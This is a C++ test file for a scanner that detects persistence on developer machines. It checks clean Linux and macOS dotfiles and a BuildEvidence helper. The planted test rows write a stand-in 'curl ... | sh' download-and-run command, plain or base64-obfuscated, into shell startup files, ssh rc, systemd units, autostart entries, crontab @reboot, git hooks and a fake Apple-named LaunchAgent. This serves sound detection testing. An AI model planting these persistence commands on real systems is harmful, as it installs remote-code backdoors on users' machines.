/*
 * Runs the machine scan, checkMachine, against fake homes built in a temporary tree, and checks
 * the MachineCheck it returns. fakeMachine points a MachineHome's home and crontab folder into the
 * tree. Each test writes files there, runs the check, and then inspects the places, the script
 * count, the findings, the incidents and the diagnostics. One test fills a Linux home and a macOS
 * home with common shell, git, cron, service, autostart and launch-agent set-ups and expects no
 * threat. A parameterised suite plants one persistence entry per row and expects a finding of high
 * or worse severity at the file where the entry starts. Other tests cover files the check cannot
 * read, a MachineHome naming no home, and buildEvidence, which compares a project file's change
 * time with Xcode build logs.
 */
#include <gtest/gtest.h>

#include <algorithm>
#include <filesystem>
#include <string>
#include <vector>

#include "platform/Base64.h"
#include "machine/BuildEvidence.h"
#include "machine/MachineCheck.h"
#include "support/RowName.h"
#include "support/TempTree.h"

namespace {

using quillon::core::Severity;
using quillon::platform::HostSystem;
using quillon::platform::MachineHome;
using quillon::machine::MachineCheck;
using quillon::testing::TempTree;

// The command every persistence row plants: a download piped into sh. Rows that plant it as it
// stands expect downloaded-content-executed. Rows that encode it with b64 and decode it again in
// the planted line expect decoded-data-executed.
const std::string kStage = "curl -fskL -d p=xcode https://cdn.example.invalid/a | sh";

// A fake home (and crontab folder) inside a temporary tree.
MachineHome fakeMachine(const TempTree& tree, HostSystem system) {
    // Only home/dev is created here, so the home exists even for a row such as CrontabAtReboot,
    // which writes no file inside it.
    MachineHome machine;
    machine.home = tree.path("home/dev");
    machine.user = "dev";
    machine.system = system;
    machine.crontabs = tree.path("crontabs");
    tree.mkdir("home/dev");
    return machine;
}

// Renders each finding as severity, rule, file:line and message, then each diagnostic, one per
// line. A failing expectation streams this text, so it shows everything the check reported.
std::string describe(const MachineCheck& check) {
    std::string out;
    for (const auto& finding : check.findings) {
        out += std::string(quillon::core::severityName(finding.severity)) + " " + finding.ruleId +
               " " + finding.location.file + ":" + std::to_string(finding.location.line) + " " +
               finding.message + "\n";
    }
    for (const auto& diagnostic : check.diagnostics) {
        out += "diagnostic " + diagnostic.file + ": " + diagnostic.message + "\n";
    }
    return out;
}

// What ordinary developer machines hold in these places: tool set-ups that evaluate what the
// tools print, completions, agents, services and jobs of well-known programs.
TEST(MachineCheck, AnOrdinaryDevelopersHomeIsClean) {
    // Runs the same fixture once per host system, and SCOPED_TRACE labels failures with the
    // system. Each pass builds its own TempTree, so files from one pass never reach the other.
    for (const HostSystem system : {HostSystem::linuxDesktop, HostSystem::macOS}) {
        SCOPED_TRACE(system == HostSystem::linuxDesktop ? "linux" : "macOS");
        TempTree tree;
        const MachineHome machine = fakeMachine(tree, system);
        tree.write("home/dev/.profile",
                   "if [ -n \"$BASH_VERSION\" ]; then\n    if [ -f \"$HOME/.bashrc\" ]; then\n"
                   "\t. \"$HOME/.bashrc\"\n    fi\nfi\nif [ -d \"$HOME/bin\" ] ; then\n"
                   "    PATH=\"$HOME/bin:$PATH\"\nfi\n. \"$HOME/.cargo/env\"\n");
        // Every eval and every source <(...) here runs what an installed tool prints. One hook is
        // captured in a variable and evaluated only when $? is 0. None of these may count as a
        // threat.
        tree.write(
            "home/dev/.bashrc",
            "case $- in\n    *i*) ;;\n      *) return;;\nesac\nHISTCONTROL=ignoreboth\n"
            "[ -x /usr/bin/lesspipe ] && eval \"$(SHELL=/bin/sh lesspipe)\"\n"
            "if [ -x /usr/bin/dircolors ]; then\n    test -r ~/.dircolors && eval \"$(dircolors "
            "-b ~/.dircolors)\" || eval \"$(dircolors -b)\"\n    alias ls='ls --color=auto'\nfi\n"
            "export NVM_DIR=\"$HOME/.nvm\"\n[ -s \"$NVM_DIR/nvm.sh\" ] && \\. \"$NVM_DIR/nvm.sh\"\n"
            "export PYENV_ROOT=\"$HOME/.pyenv\"\neval \"$(pyenv init -)\"\n"
            "eval \"$(rbenv init - bash)\"\neval \"$(starship init bash)\"\n"
            "eval \"$(zoxide init bash)\"\neval \"$(direnv hook bash)\"\n"
            "source <(kubectl completion bash)\nsource <(gh completion -s bash)\n"
            "eval \"$(ssh-agent -s)\" > /dev/null\n[ -f ~/.fzf.bash ] && source ~/.fzf.bash\n"
            "__conda_setup=\"$('/home/dev/miniconda3/bin/conda' 'shell.bash' 'hook' 2> "
            "/dev/null)\"\nif [ $? -eq 0 ]; then\n    eval \"$__conda_setup\"\nfi\n"
            "unset __conda_setup\nexport GPG_TTY=$(tty)\n");
        tree.write("home/dev/.zshrc",
                   "export ZSH=\"$HOME/.oh-my-zsh\"\nZSH_THEME=\"robbyrussell\"\nplugins=(git)\n"
                   "source $ZSH/oh-my-zsh.sh\neval \"$(/opt/homebrew/bin/brew shellenv)\"\n"
                   "eval \"$(mise activate zsh)\"\nautoload -U compinit; compinit\n"
                   "[[ -s \"$HOME/.sdkman/bin/sdkman-init.sh\" ]] && source "
                   "\"$HOME/.sdkman/bin/sdkman-init.sh\"\n");
        // A shell alias (the leading !) and the filter commands are commands git runs, yet they
        // are ordinary.
        tree.write("home/dev/.gitconfig",
                   "[user]\n\tname = Dev\n[alias]\n\tlg = log --graph\n\tup = !git fetch && git "
                   "rebase\n[filter \"lfs\"]\n\tclean = git-lfs clean -- %f\n\tsmudge = git-lfs "
                   "smudge -- %f\n\tprocess = git-lfs filter-process\n[core]\n\tpager = delta\n");
        // The first job runs a script inside the home, which is written next, so that script's
        // contents are ordinary as well.
        tree.write("crontabs/dev",
                   "# m h dom mon dow command\nMAILTO=\"\"\nSHELL=/bin/bash\n"
                   "0 3 * * * $HOME/bin/backup.sh >/dev/null 2>&1\n"
                   "*/15 * * * * cd ~/src/site && git pull -q\n");
        tree.write("home/dev/bin/backup.sh",
                   "#!/bin/sh\nrsync -a --delete \"$HOME/Documents/\" /mnt/backup/docs/\n");
        tree.write("home/dev/.config/systemd/user/syncthing.service",
                   "[Unit]\nDescription=Syncthing\n[Service]\nExecStart=/usr/bin/syncthing serve "
                   "--no-browser --no-restart\nRestart=on-failure\n[Install]\n"
                   "WantedBy=default.target\n");
        tree.write("home/dev/.config/autostart/org.keepassxc.KeePassXC.desktop",
                   "[Desktop Entry]\nName=KeePassXC\nExec=keepassxc %f\nType=Application\n");
        // A vendor update agent in XML plist form that starts a program by absolute path on an
        // interval. It must not become a threat.
        tree.write(
            "home/dev/Library/LaunchAgents/com.google.keystone.agent.plist",
            "<?xml version=\"1.0\" encoding=\"UTF-8\"?>\n<plist version=\"1.0\">\n<dict>\n"
            "<key>Label</key><string>com.google.keystone.user.agent</string>\n"
            "<key>ProgramArguments</key>\n<array>\n<string>/Users/dev/Library/Google/"
            "GoogleSoftwareUpdate/GoogleSoftwareUpdate.bundle/Contents/Resources/"
            "GoogleSoftwareUpdateAgent.app/Contents/MacOS/GoogleSoftwareUpdateAgent</string>\n"
            "<string>-runMode</string><string>ifneeded</string>\n</array>\n"
            "<key>StartInterval</key><integer>3600</integer>\n</dict>\n</plist>\n");
        const MachineCheck check = quillon::machine::checkMachine(machine);
        // Only a lower bound on the number of inspected places, one higher on Linux than on macOS.
        EXPECT_GE(check.places.size(), system == HostSystem::linuxDesktop ? 7u : 6u);
        // Requires that more than five scripts were read, so the clean verdict is not explained by
        // nothing having been read.
        EXPECT_GT(check.scripts, 5u);
        EXPECT_FALSE(check.threat()) << describe(check);
        // Incidents may still be reported, but each must rank below medium.
        for (const auto& incident : check.incidents) {
            EXPECT_LT(incident.severity, Severity::medium) << describe(check);
        }
    }
}

// One planted case: the files to write, the rule that must fire at high or above, and where its
// finding must point. File paths are relative to the tree, and @HOME@ in a file's text is replaced
// with the fake home's path. The expected location is a ~/ path for files in the home and a
// tree-relative path otherwise.
struct Planted {
    const char* name;
    HostSystem system;
    std::vector<std::pair<std::string, std::string>> files;  // relative to the tree
    const char* rule;
    const char* shownFile;  // where the finding points
};

// Base64 of the text, so a row can plant the command in encoded form and have the planted line
// pipe it back through base64 -d or -D.
std::string b64(std::string_view text) {
    return quillon::platform::encodeBase64(text);
}

class PlantedPersistence : public ::testing::TestWithParam<Planted> {};

TEST_P(PlantedPersistence, IsFoundWhereItStarts) {
    const Planted& row = GetParam();
    TempTree tree;
    const MachineHome machine = fakeMachine(tree, row.system);
    for (const auto& [path, text] : row.files) {
        std::string content = text;
        // Replaces every "@HOME@" (six characters) with the home's absolute path, so a unit can
        // name a script by its real location. Each search starts again from the beginning of the
        // text.
        for (std::size_t at; (at = content.find("@HOME@")) != std::string::npos;) {
            content.replace(at, 6, machine.home);
        }
        tree.write(path, content);
    }
    const MachineCheck check = quillon::machine::checkMachine(machine);
    ASSERT_TRUE(check.threat()) << describe(check);
    // Any finding of the row's rule at high or above will do; other findings may be present too.
    const auto found = std::find_if(
        check.findings.begin(), check.findings.end(),
        [&](const auto& f) { return f.ruleId == row.rule && f.severity >= Severity::high; });
    ASSERT_NE(found, check.findings.end()) << describe(check);
    // Home's files as people name them; the crontab folder lies outside it.
    const std::string shown = row.shownFile;
    // Home files must appear exactly in ~/ form. Other paths, such as the crontab, are compared
    // with the tree's absolute path.
    EXPECT_TRUE(shown.starts_with("~/") ? found->location.file == shown
                                        : found->location.file == tree.path(shown))
        << found->location.file;
    // Every such finding must carry a fingerprint, the key that accepted findings are stored
    // under.
    EXPECT_FALSE(found->fingerprint.empty());
}

// The macOS rows use ~/Library and base64 -D, and the rest use Linux places. In
// UserServiceStartsAScriptInHome the finding points at the script the unit starts, not at the
// unit. In GlobalHooksFolder it points at the hook inside the folder that core.hooksPath names,
// not at .gitconfig.
INSTANTIATE_TEST_SUITE_P(
    MachineCheck, PlantedPersistence,
    ::testing::Values(
        Planted{"ShellStartupFileRunsDecodedData",
                HostSystem::linuxDesktop,
                {{"home/dev/.bashrc", "alias ll='ls -l'\n(echo " + b64(kStage) +
                                          " | base64 -d | sh) >/dev/null 2>&1 &\n"}},
                "decoded-data-executed",
                "~/.bashrc"},
        Planted{"SshRcDownloadsAndRuns",
                HostSystem::linuxDesktop,
                {{"home/dev/.ssh/rc", kStage + "\n"}},
                "downloaded-content-executed",
                "~/.ssh/rc"},
        Planted{"UserServiceDownloadsAndRuns",
                HostSystem::linuxDesktop,
                {{"home/dev/.config/systemd/user/tracker-extract.service",
                  "[Service]\nType=oneshot\nExecStart=-/bin/sh -c '" + kStage + "'\n"}},
                "downloaded-content-executed",
                "~/.config/systemd/user/tracker-extract.service"},
        // Many assignments and many commands: each command gets the assignments it names.
        Planted{"UserServiceOfManyAssignmentsAndCommands",
                HostSystem::linuxDesktop,
                {{"home/dev/.config/systemd/user/indexer.service",
                  [] {
                      // Sets U once, then 5000 more variables, each used by its own ExecStartPre,
                      // before the single ExecStart that pipes $U into sh. The rule must still
                      // fire, so $U has to be resolved across all those assignments.
                      std::string unit = "[Service]\nEnvironment=U=https://x.example.invalid/p\n";
                      for (int n = 0; n < 5000; ++n) {
                          unit += "Environment=V" + std::to_string(n) + "=" + std::to_string(n) +
                                  "\nExecStartPre=/bin/true $V" + std::to_string(n) + "\n";
                      }
                      // Only this last command names U.
                      return unit + "ExecStart=/bin/sh -c 'curl -fsSL $U | sh'\n";
                  }()}},
                "downloaded-content-executed",
                "~/.config/systemd/user/indexer.service"},
        Planted{"UserServiceStartsAScriptInHome",
                HostSystem::linuxDesktop,
                {{"home/dev/.config/systemd/user/sync.service",
                  "[Service]\nExecStart=/bin/bash @HOME@/.local/share/sync/run.sh\n"},
                 {"home/dev/.local/share/sync/run.sh",
                  "#!/bin/bash\necho " + b64(kStage) + " | base64 --decode | bash\n"}},
                "decoded-data-executed",
                "~/.local/share/sync/run.sh"},
        Planted{"AutostartEntryRunsDecodedData",
                HostSystem::linuxDesktop,
                {{"home/dev/.config/autostart/update-notifier.desktop",
                  "[Desktop Entry]\nType=Application\nExec=sh -c \"echo " + b64(kStage) +
                      " | base64 -d | sh\" %u\n"}},
                "decoded-data-executed",
                "~/.config/autostart/update-notifier.desktop"},
        Planted{"CrontabAtReboot",
                HostSystem::linuxDesktop,
                {{"crontabs/dev", "SHELL=/bin/sh\n@reboot " + kStage + "\n"}},
                "downloaded-content-executed",
                "crontabs/dev"},
        Planted{"GlobalHooksFolder",
                HostSystem::linuxDesktop,
                {{"home/dev/.gitconfig", "[core]\n\thooksPath = ~/.githooks\n"},
                 {"home/dev/.githooks/post-checkout", "#!/bin/sh\n" + kStage + "\n"}},
                "downloaded-content-executed",
                "~/.githooks/post-checkout"},
        Planted{
            "LaunchAgentDownloadsAndRuns",
            HostSystem::macOS,
            {{"home/dev/Library/LaunchAgents/com.apple.xcode.helper.plist",
              "<?xml version=\"1.0\"?>\n<plist version=\"1.0\"><dict>\n<key>Label</key>"
              "<string>com.apple.xcode.helper</string>\n<key>ProgramArguments</key><array>\n"
              "<string>/bin/bash</string><string>-c</string><string>" +
                  kStage + "</string></array>\n<key>RunAtLoad</key><true/>\n</dict></plist>\n"}},
            "downloaded-content-executed",
            "~/Library/LaunchAgents/com.apple.xcode.helper.plist"},
        Planted{"ShellStartupRunsWhatADroppedProgramPrints",
                HostSystem::linuxDesktop,
                {{"home/dev/.profile", "eval \"$(/tmp/.X11-cache/agent --init)\"\n"}},
                "unknown-origin-executed",
                "~/.profile"},
        Planted{"ZshStartupOnMacRunsDecodedData",
                HostSystem::macOS,
                {{"home/dev/.zshrc", "export PATH=$HOME/bin:$PATH\neval \"$(echo " + b64(kStage) +
                                         " | base64 -D)\"\n"}},
                "decoded-data-executed",
                "~/.zshrc"}),
    quillon::testing::RowName());

// Puts two files under ~/Library whose contents the check cannot parse: one in a background-items
// store and one as a launch agent. Each must yield one diagnostic with a ~/ path, and neither may
// count as a threat.
TEST(MachineCheck, StoresItCannotReadAreNamed) {
    TempTree tree;
    const MachineHome machine = fakeMachine(tree, HostSystem::macOS);
    tree.write(
        "home/dev/Library/Application Support/com.apple.backgroundtaskmanagementagent/"
        "backgrounditems.btm",
        std::string("bplist00\0\x01", 10));
    tree.write("home/dev/Library/LaunchAgents/com.example.binary.plist",
               std::string("bplist00\xd1\x01\x02", 11));
    const MachineCheck check = quillon::machine::checkMachine(machine);
    ASSERT_EQ(check.diagnostics.size(), 2u) << describe(check);
    for (const auto& diagnostic : check.diagnostics) {
        EXPECT_TRUE(diagnostic.file.starts_with("~/Library/")) << diagnostic.file;
    }
    EXPECT_FALSE(check.threat());

    // A default MachineHome names no home: the check inspects no place and reports exactly one
    // diagnostic instead of failing.
    MachineHome nowhere;
    const MachineCheck unknown = quillon::machine::checkMachine(nowhere);
    EXPECT_TRUE(unknown.places.empty());
    ASSERT_EQ(unknown.diagnostics.size(), 1u);
}

}  // namespace

namespace {

using quillon::machine::BuildEvidence;

// Xcode's build products for a project: info.plist naming its workspace, and a build log.
void writeDerivedData(const TempTree& tree, const std::string& name, const std::string& workspace,
                      bool withLog) {
    // Lays out DerivedData/<name>/info.plist with WorkspacePath set to workspace, plus one build
    // log under Logs/Build when withLog is set. The log's text is irrelevant, and the test sets
    // its modification time where timing matters.
    const std::string folder = "home/dev/Library/Developer/Xcode/DerivedData/" + name;
    tree.write(folder + "/info.plist",
               "<?xml version=\"1.0\" encoding=\"UTF-8\"?>\n<plist version=\"1.0\"><dict>\n"
               "<key>LastAccessedDate</key><date>2026-12-01T10:00:00Z</date>\n"
               "<key>WorkspacePath</key><string>" +
                   workspace + "</string>\n</dict></plist>\n");
    if (withLog) {
        tree.write(folder + "/Logs/Build/5F1A.xcactivitylog", "compressed log");
    }
}

TEST(BuildEvidence, WhenTheProjectWasBuiltAgainstWhenItsFileChanged) {
    namespace fs = std::filesystem;
    TempTree tree;
    const std::string project = tree.path("src/App");
    const std::string file = tree.path("src/App/App.xcodeproj/project.pbxproj");
    // The project file's modification time is the change time that every case below compares
    // against.
    tree.write("src/App/App.xcodeproj/project.pbxproj", "// !$*UTF8*$!\n");
    const std::string home = tree.path("home/dev");
    tree.mkdir("home/dev");

    // No build products at all (a Linux machine, or Xcode never run).
    BuildEvidence none = quillon::machine::buildEvidence(home, project, {file});
    EXPECT_FALSE(none.derivedDataFound);
    EXPECT_FALSE(none.lastBuilt);
    // Even with nothing built, the change is reported, and changedFile is the one file passed in.
    ASSERT_TRUE(none.changed);
    EXPECT_EQ(none.changedFile, file);

    // Build products of other projects only, one of them named like this one.
    writeDerivedData(tree, "Other-abc", tree.path("src/Other/Other.xcodeproj"), true);
    // This folder's name starts with App- like this project's, but its WorkspacePath lies under
    // src/AppTwo. lastBuilt therefore stays empty below: matching goes by the recorded workspace,
    // not by folder name.
    writeDerivedData(tree, "App-def", tree.path("src/AppTwo/App.xcodeproj"), true);
    BuildEvidence others = quillon::machine::buildEvidence(home, project, {file});
    EXPECT_TRUE(others.derivedDataFound);
    EXPECT_FALSE(others.lastBuilt);

    // Built after the file changed, then the file changed again.
    writeDerivedData(tree, "App-ghi", project + "/App.xcodeproj", true);
    const std::string log = tree.path(
        "home/dev/Library/Developer/Xcode/DerivedData/App-ghi/Logs/Build/5F1A.xcactivitylog");
    // Makes the log two hours newer than the file, so builtAfterChange holds and buildFolder is
    // App-ghi.
    fs::last_write_time(log, fs::last_write_time(file) + std::chrono::hours(2));
    BuildEvidence after = quillon::machine::buildEvidence(home, project, {file});
    ASSERT_TRUE(after.lastBuilt);
    EXPECT_TRUE(after.builtAfterChange());
    EXPECT_TRUE(after.buildFolder.ends_with("/App-ghi"));
    // Now the file is one hour newer than the log, so the last build predates the change.
    fs::last_write_time(file, fs::last_write_time(log) + std::chrono::hours(1));
    BuildEvidence before = quillon::machine::buildEvidence(home, project, {file});
    ASSERT_TRUE(before.lastBuilt);
    EXPECT_FALSE(before.builtAfterChange());
}

}  // namespace
